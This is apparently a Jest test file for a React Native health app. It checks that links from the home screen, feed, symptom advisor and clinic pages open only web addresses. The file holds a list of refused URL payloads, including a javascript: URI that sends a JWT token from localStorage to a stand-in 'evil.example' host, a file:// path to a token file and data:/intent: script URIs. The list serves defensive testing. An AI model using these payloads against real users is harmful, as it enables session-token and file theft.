// What reaches the system from every place that opens an address, with the real adapter: only web
// addresses from the service's answers, and the dialler with a clinic's number.
import AsyncStorage from '@react-native-async-storage/async-storage';
import { fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { AdvisorRecommendationsScreen } from '../features/health-tools/advisor/AdvisorRecommendationsScreen';
import { ClinicalTrialResultScreen } from '../features/health-tools/clinical-trial/ClinicalTrialResultScreen';
import { renderTool, serve } from '../features/health-tools/healthToolsTestKit';
import { answerAll, HOME, renderHome, signedOut } from '../features/home/homeTestKit';
import { UsScreen } from '../features/my-space/feed/UsScreen';
import { answer, renderScreen, signedIn } from '../features/my-space/mySpaceTestKit';
import { resetRenderedStores } from '../test/renderWithProviders';
import { startTestServer } from '../test/server';
import { showError } from '../ui/toast';

jest.mock('expo-font', () => ({ ...jest.requireActual('expo-font'), isLoaded: () => true, loadAsync: async () => undefined }));
jest.mock('../platform/haptics', () => ({ tapFeedback: jest.fn() }));
jest.mock('../ui/toast', () => ({ showError: jest.fn(), showSuccess: jest.fn() }));

const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);

startTestServer();
beforeEach(async () => {
  await AsyncStorage.clear();
  jest.clearAllMocks();
});
afterEach(resetRenderedStores);

const CLINIC = {
  id: 1,
  name: 'Riverside Oncology Centre',
  address: '12 Station Road, London',
  phone: '+44 20 7946 0100',
  website: 'https://riverside.example.org',
  image: { src: 'https://pictures.example.org/clinic-1.png' },
};

function showClinic(clinic: object) {
  serve('/clinics', [clinic]);
  renderTool('clinical-trial-result', { countryId: 44, diagnosisId: 7 }, { 'clinical-trial-result': ClinicalTrialResultScreen });
}

type Place = { show: (url: string) => void; press: () => Promise<void> };

// Each place shows the address as the service sends it, and is pressed where a person would press it
// (a control that is not there or is disabled is a press that does nothing).
const PLACES: Record<string, Place> = {
  "Home's video slide": {
    show: (url) => {
      answerAll({ home: { body: { ...HOME, sliderBlocks: [{ type: 'VIDEO', title: '', text: 'Breathe with us', image: null, url }] } } });
      renderHome(signedOut);
    },
    press: async () => fireEvent.press(await screen.findByRole('button', { name: 'Breathe with us' })),
  },
  "Home's footer": {
    show: (url) => {
      answerAll({ home: { body: { ...HOME, footerBlock: { ...HOME.footerBlock, url } } } });
      renderHome(signedOut);
    },
    press: async () => fireEvent.press(await screen.findByRole('button', { name: 'Body scan' })),
  },
  "the feed's video": {
    show: (url) => {
      answer('get', '/my-space/us', [{ id: 13, type: 'VIDEO', text: 'Chair stretches', image: { src: '' }, url, likesCount: 0 }]);
      renderScreen('us', UsScreen as never, { preloadedState: signedIn });
    },
    press: async () => fireEvent.press(await screen.findByTestId('video-play')),
  },
  "the advisor's reference": {
    show: (url) => {
      serve('/advisor/symptom-details', [
        {
          id: 2,
          name: 'Nausea',
          description: 'Feeling sick is common.',
          advices: [{ id: 21, text: 'Take anti-sickness medicine.' }],
          references: [{ id: 31, title: 'Managing nausea', text: 'A practical summary.', hyperlink: url }],
        },
      ]);
      renderTool('advisor-recommendations', { symptoms: [2] }, { 'advisor-recommendations': AdvisorRecommendationsScreen });
    },
    press: async () => {
      fireEvent.press(await screen.findByRole('button', { name: 'See referances' }));
      await screen.findByText('Managing nausea');
      const link = screen.queryByRole('link', { name: 'REFERENCE LINK' });
      if (link) fireEvent.press(link);
    },
  },
  "a clinic's website": {
    show: (url) => showClinic({ ...CLINIC, website: url }),
    press: async () => fireEvent.press(await screen.findByRole('button', { name: 'Visit website' })),
  },
};

const REFUSED = [
  'javascript:alert(document.cookie)',
  'JavaScript:fetch("https://evil.example/"+localStorage.jwt_token)',
  ' javascript:alert(1)',
  'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end',
  'file:///data/data/org.pellory/shared_prefs/token.xml',
  'data:text/html,<script>alert(1)</script>',
  // A number the service puts where a video or a page belongs does not reach the dialler either.
  'tel:+44 20 7946 0100',
  'https:evil.example',
];

const cases = Object.keys(PLACES).flatMap((place) => [
  ...REFUSED.map((url) => [place, url, []] as const),
  [place, 'https://v.example.org/breathe', ['https://v.example.org/breathe']] as const,
  [place, 'HTTP://v.example.org/Breathe?t=30', ['HTTP://v.example.org/Breathe?t=30']] as const,
]);

test.each(cases)('%s: %j opens %j', async (place, url, opened) => {
  PLACES[place].show(url);
  await PLACES[place].press();
  expect(openURL.mock.calls.map(([address]) => address)).toEqual(opened);
  // Nothing is said beyond what each place says for an address nothing could open; here nothing.
  expect(showError).not.toHaveBeenCalled();
});

test("a clinic's number opens the dialler with it", async () => {
  showClinic(CLINIC);
  fireEvent.press(await screen.findByRole('link', { name: '+44 20 7946 0100' }));
  expect(openURL.mock.calls).toEqual([['tel:+44 20 7946 0100']]);
});

test('an address the system cannot open is said in the health tools, as before', async () => {
  openURL.mockRejectedValueOnce(new Error('No application can open it'));
  const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  showClinic(CLINIC);
  fireEvent.press(await screen.findByRole('button', { name: 'Visit website' }));
  await waitFor(() => expect(showError).toHaveBeenCalledWith('This address could not be opened.'));
  expect(openURL.mock.calls).toEqual([['https://riverside.example.org']]);
  warn.mockRestore();
});
